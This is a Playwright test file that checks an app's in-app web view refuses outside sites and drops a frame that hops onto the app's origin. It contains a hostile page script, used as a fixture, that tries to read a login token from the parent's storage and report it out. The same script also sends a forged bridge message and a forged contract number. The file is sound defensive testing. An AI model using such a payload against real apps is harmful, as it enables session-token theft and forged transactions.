import { execFileSync } from 'node:child_process'
import { mkdtempSync, readFileSync, rmSync } from 'node:fs'
import { createServer, type Server } from 'node:https'
import type { AddressInfo } from 'node:net'
import { tmpdir } from 'node:os'
import path from 'node:path'
import { expect, loginAs, pageFrame, test } from './fixtures'

// An outside page in the web page that moves its own frame onto the app's
// origin (the hosted e-contract return page, with a forged contract number)
// must get nothing: no storage, no bridge, no contract saved. The outside
// page is served over https from this machine with a certificate made here.

const WEB = 'pages/web'
const WITHDRAWAL = 'packageUser/pages/my/withdrawal'
const forged = encodeURIComponent(JSON.stringify({ status: 'OK', signedValue: { result: 'OK', ContractNo: 'FORGED-1', bizUserId: 'evil' } }))

const HOSTILE_PAGE = `<!doctype html><meta charset="utf-8"><title>hostile</title><p>hostile</p>
<script>
  const app = new URLSearchParams(location.search).get('app')
  const report = (fields) => fetch('/report?' + new URLSearchParams(fields))
  let read
  try { read = String(parent.localStorage.getItem('loginToken')) } catch { read = 'refused' }
  report({ storage: read }).then(() => {
    parent.postMessage({ channel: 'webview-bridge', type: 'navigateTo', url: '/${WITHDRAWAL}?id=evil&no=FORGED-0' }, '*')
    location.href = app + '/hybrid/html/signContract.html?rps=${forged}'
  })
</script>`

let hostile: Server
let hostileOrigin: string
const reports: Record<string, string>[] = []

test.use({ ignoreHTTPSErrors: true })

test.beforeAll(async () => {
  const dir = mkdtempSync(path.join(tmpdir(), 'hostile-'))
  try {
    execFileSync('openssl', ['req', '-x509', '-newkey', 'rsa:2048', '-nodes', '-keyout', 'key.pem', '-out', 'cert.pem', '-days', '1', '-subj', '/CN=127.0.0.1'], {
      cwd: dir,
      stdio: 'ignore',
    })
    hostile = createServer({ key: readFileSync(path.join(dir, 'key.pem')), cert: readFileSync(path.join(dir, 'cert.pem')) }, (req, res) => {
      const url = new URL(req.url ?? '/', 'https://hostile')
      if (url.pathname === '/report') reports.push(Object.fromEntries(url.searchParams))
      res.writeHead(200, { 'Content-Type': url.pathname === '/report' ? 'text/plain' : 'text/html; charset=utf-8' })
      res.end(url.pathname === '/report' ? 'ok' : HOSTILE_PAGE)
    })
  } finally {
    rmSync(dir, { recursive: true, force: true })
  }
  await new Promise<void>((resolve) => hostile.listen(0, '127.0.0.1', resolve))
  hostileOrigin = `https://127.0.0.1:${(hostile.address() as AddressInfo).port}`
})
test.afterAll(() => new Promise<void>((resolve) => hostile.close(() => resolve())))

test('an outside page that hops its frame onto the app origin is dropped: no storage read, no bridge message taken, no contract saved', async ({ page }) => {
  reports.length = 0
  // the outside site is this machine's https server
  await page.route(`${hostileOrigin}/**`, (route) => route.continue())
  await loginAs(page, 'u1003')
  await page.goto('/#/pages/index')
  const appOrigin = new URL(page.url()).origin
  const saved: string[] = []
  page.on('request', (request) => {
    if (request.url().includes('/user/saveContractNo')) saved.push(request.postData() ?? '')
  })
  let hopped = false
  page.on('framenavigated', (frame) => {
    if (frame.url().includes('/hybrid/html/signContract.html')) hopped = true
  })

  const outside = `${hostileOrigin}/hostile.html?app=${encodeURIComponent(appOrigin)}`
  await page.goto(`/#/${WEB}?title=${encodeURIComponent('外部')}&url=${encodeURIComponent(outside)}`)
  const web = pageFrame(page, WEB)

  await expect.poll(() => hopped).toBe(true)
  // dropped as soon as its document loaded: nothing of the app's origin is left in the page to tap or read through
  await expect(web.getByText('该页面无法在应用内打开')).toBeVisible()
  await expect(web.locator('iframe')).toHaveCount(0)
  expect(page.frames().filter((frame) => frame.url().includes('signContract'))).toEqual([])

  expect(reports).toEqual([{ storage: 'refused' }])
  await page.waitForTimeout(300)
  await expect(pageFrame(page, WITHDRAWAL)).toHaveCount(0)
  expect(saved).toEqual([])
})

test.describe('the web page frames only the operator\'s own sites', () => {
  test('a link to another site shows the refusal with its address, under no title, and asks that site for nothing', async ({ page }) => {
    const asked: string[] = []
    await page.route('https://evil.test/**', (route) => {
      asked.push(route.request().url())
      return route.abort()
    })
    await loginAs(page, 'u1003')
    await page.goto(`/#/${WEB}?url=https://evil.test/frame.html&title=${encodeURIComponent('订单异常处理')}`)
    const web = pageFrame(page, WEB)
    await expect(web.getByText('该页面无法在应用内打开')).toBeVisible()
    await expect(web.locator('.web__url')).toHaveText('https://evil.test/frame.html')
    await expect(web.locator('iframe')).toHaveCount(0)
    await expect(page.getByText('订单异常处理')).toHaveCount(0)
    expect(asked).toEqual([])
  })

  test("a page of the operator's site is framed under the link's title", async ({ page }) => {
    await page.route('https://www.orva-yuetu.com/**', (route) =>
      route.fulfill({ contentType: 'text/html; charset=utf-8', body: '<!doctype html><meta charset="utf-8"><p>会员协议正文</p>' }),
    )
    await page.goto(`/#/${WEB}?url=https://www.orva-yuetu.com/protocol/vip.html&title=${encodeURIComponent('会员协议')}`)
    const web = pageFrame(page, WEB)
    await expect(web.locator('iframe')).toHaveAttribute('src', 'https://www.orva-yuetu.com/protocol/vip.html')
    await expect(page.frameLocator('iframe').getByText('会员协议正文')).toBeVisible()
    await expect(web.locator('.van-nav-bar__title')).toHaveText('会员协议')
  })
})

test('a frame whose site cannot be reached shows the browser\'s failure at once, not the loading sign', async ({ page }) => {
  await page.route('https://www.orva-yuetu.com/**', (route) => route.abort('namenotresolved'))
  await page.goto(`/#/${WEB}?title=${encodeURIComponent('条款')}&url=${encodeURIComponent('https://www.orva-yuetu.com/terms')}`)
  const web = pageFrame(page, WEB)
  await expect(web.locator('iframe')).toHaveAttribute('src', 'https://www.orva-yuetu.com/terms')
  await expect(web.locator('[data-test="page-loading"]')).toHaveCount(0)
})
